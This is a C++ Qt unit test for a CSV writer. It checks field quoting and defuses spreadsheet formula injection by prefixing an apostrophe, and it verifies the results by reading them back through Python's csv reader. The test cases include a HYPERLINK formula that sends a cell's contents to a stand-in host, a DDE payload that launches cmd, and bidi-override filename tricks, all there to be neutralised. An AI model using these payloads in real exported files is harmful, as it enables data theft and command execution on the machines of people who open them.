/*
 * Checks CsvText's quoting of single fields and of whole documents, and reads a written document
 * back through Python's csv module to prove each cell comes back whole. One case table feeds two
 * slots: field compares CsvText::field and CsvText::cell with the written form and read-back cell,
 * and readBackAsCells writes every case as a row between two fixed fields. The rows pin the rules:
 * commas, quotes, line breaks or a leading blank force quoting with quotes doubled; text led by =,
 * +, -, @, tab or carriage return gains an apostrophe unless it is a plain number; control, C1,
 * DEL and bidi override characters are removed.
 */
#include "csv_text.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryFile>
#include <QTest>

namespace {

// The rows of a CSV document as Python's RFC 4180 reader gives them back.
std::optional<QList<QStringList>> readByPython(const QByteArray &document)
{
    // The document goes through a file because the Python snippet opens it by path; any failure to
    // open it or to start Python returns nullopt, which the caller turns into a skip.
    QTemporaryFile file;
    if (!file.open())
        return std::nullopt;
    file.write(document);
    file.close();
    QProcess python;
    // utf-8-sig drops the byte order mark that CsvText::document writes, newline='' keeps line
    // breaks inside quoted fields as written, and the raised field size limit admits the
    // 400001-character huge case.
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "csv.field_size_limit(sys.maxsize)\n"
                                 "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f))))"),
                  file.fileName()});
    if (!python.waitForStarted())
        return std::nullopt;
    python.waitForFinished(60000);
    QList<QStringList> rows;
    for (const QJsonValue row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList fields;
        for (const QJsonValue field : row.toArray())
            fields.append(field.toString());
        rows.append(fields);
    }
    return rows;
}

} // namespace

class TestCsvText : public QObject {
    Q_OBJECT

    struct Case {
        const char *name;
        QString text;
        QString written; // the field in the file
        QString cell;    // what a reader gets back
    };

    static QList<Case> cases()
    {
        QList<Case> cases;
        cases.append({"plain", "Bếp Nhà", "Bếp Nhà", "Bếp Nhà"});
        cases.append({"empty", "", "", ""});
        cases.append({"comma", "1 Nguyễn Huệ, Q.1", "\"1 Nguyễn Huệ, Q.1\"", "1 Nguyễn Huệ, Q.1"});
        cases.append({"quote doubled", "Quán \"Ngon\"", "\"Quán \"\"Ngon\"\"\"", "Quán \"Ngon\""});
        cases.append({"line break", "tầng 2\ncửa sau", "\"tầng 2\ncửa sau\"", "tầng 2\ncửa sau"});
        cases.append({"carriage return inside", "a\rb", "\"a\rb\"", "a\rb"});
        cases.append({"CRLF inside", "a\r\nb", "\"a\r\nb\"", "a\r\nb"});
        cases.append({"leading blank kept", " 9 Pasteur", "\" 9 Pasteur\"", " 9 Pasteur"});
        cases.append({"semicolon needs nothing", "a;b", "a;b", "a;b"});
        cases.append({"equals sign", "=1+2", "\"'=1+2\"", "'=1+2"});
        cases.append({"link formula", "=HYPERLINK(\"http://x.invalid/x?d=\"&A1,\"Bấm\")",
                      "\"'=HYPERLINK(\"\"http://x.invalid/x?d=\"\"&A1,\"\"Bấm\"\")\"",
                      "'=HYPERLINK(\"http://x.invalid/x?d=\"&A1,\"Bấm\")"});
        cases.append(
            {"plus", "+1+cmd|' /C calc'!A0", "\"'+1+cmd|' /C calc'!A0\"", "'+1+cmd|' /C calc'!A0"});
        cases.append({"minus", "-2+3", "\"'-2+3\"", "'-2+3"});
        cases.append({"at sign", "@SUM(1,2)", "\"'@SUM(1,2)\"", "'@SUM(1,2)"});
        cases.append({"leading tab", "\t=1", "\"'\t=1\"", "'\t=1"});
        cases.append({"leading carriage return", "\r=1", "\"'\r=1\"", "'\r=1"});
        // The NUL is removed before the leading character is checked, so the equals sign behind it
        // still gets the apostrophe.
        cases.append({"formula behind a NUL", QStringLiteral("\0=1"), "\"'=1\"", "'=1"});
        cases.append({"equals sign inside stays", "a=b", "a=b", "a=b"});
        // Text that is a number keeps its leading minus with no apostrophe, so amounts and
        // negative values stay numbers.
        cases.append({"negative number stays a number", "-5", "-5", "-5"});
        cases.append({"amount stays a number", "652000", "652000", "652000"});
        cases.append({"fraction stays a number", "-1.25", "-1.25", "-1.25"});
        // Rows from which characters were removed are written in quotes even though nothing left
        // in them needs quoting.
        cases.append({"NUL and escape removed", QStringLiteral("Quán\0 \x1b[31mđỏ\x1b[0m"),
                      "\"Quán [31mđỏ[0m\"", "Quán [31mđỏ[0m"});
        cases.append({"C1 and DEL removed", QStringLiteral("a\u009bb\u007fc"), "\"abc\"", "abc"});
        cases.append(
            {"bidi override removed", QStringLiteral("txt.\u202Eexe"), "\"txt.exe\"", "txt.exe"});
        // 200000 x's, a comma and 200000 quotes: the written form doubles every quote, giving
        // 400000 quote characters inside the outer pair.
        const QString huge = QString(200000, u'x') + u',' + QString(200000, u'"');
        QString hugeWritten = huge;
        hugeWritten.replace(u'"', QStringLiteral("\"\""));
        cases.append({"huge field", huge, u'"' + hugeWritten + u'"', huge});
        return cases;
    }

private slots:
    void field_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("written");
        QTest::addColumn<QString>("cell");
        for (const Case &each : cases())
            QTest::newRow(each.name) << each.text << each.written << each.cell;
    }

    void field()
    {
        QFETCH(QString, text);
        QTEST(CsvText::field(text), "written");
        QTEST(CsvText::cell(text), "cell");
    }

    // What a spreadsheet's reader gets back of every case, each between two fields it must leave
    // whole: no cell it would run, every other cell as it was.
    void readBackAsCells()
    {
        QList<QStringList> written;
        for (const Case &each : cases())
            written.append({QString::fromLatin1(each.name), each.text, QStringLiteral("125000")});
        const auto rows = readByPython(CsvText::document({"case", "text", "amount"}, written));
        if (!rows)
            QSKIP("python3 is not installed");
        const QList<Case> all = cases();
        // One extra row for the header, which document writes from its first argument.
        QCOMPARE(rows->size(), all.size() + 1);
        for (qsizetype i = 0; i < all.size(); ++i) {
            const Case &each = all.at(i);
            const QStringList row = rows->at(i + 1);
            QVERIFY2(row == (QStringList{QString::fromLatin1(each.name), each.cell, "125000"}),
                     each.name);
            const QString read = row.at(1);
            // No read-back cell may start with =, +, @, tab or carriage return; a leading minus is
            // checked on the next line because plain negative numbers are allowed.
            QVERIFY2(read.isEmpty() || !QStringLiteral("=+@\t\r").contains(read.front()),
                     each.name);
            // A leading minus is allowed only when the text came back unchanged, as in the
            // negative number cases.
            QVERIFY2(!read.startsWith(u'-') || read == each.text, each.name);
        }
    }

    void documentStartsWithAByteOrderMarkAndEndsLinesWithCrLf()
    {
        const QByteArray written =
            CsvText::document({"service", "amount"}, {{"Giao đồ ăn", "52000.5"}, {"a,b", "1"}});
        // The first three bytes are the UTF-8 form of U+FEFF; every line, the last included, ends
        // in CRLF, and a field without special characters, like 52000.5, is left unquoted.
        QCOMPARE(
            written,
            QByteArray("\xEF\xBB\xBF") +
                QStringLiteral("service,amount\r\nGiao đồ ăn,52000.5\r\n\"a,b\",1\r\n").toUtf8());
    }
};

QTEST_GUILESS_MAIN(TestCsvText)
#include "tst_csv_text.moc"
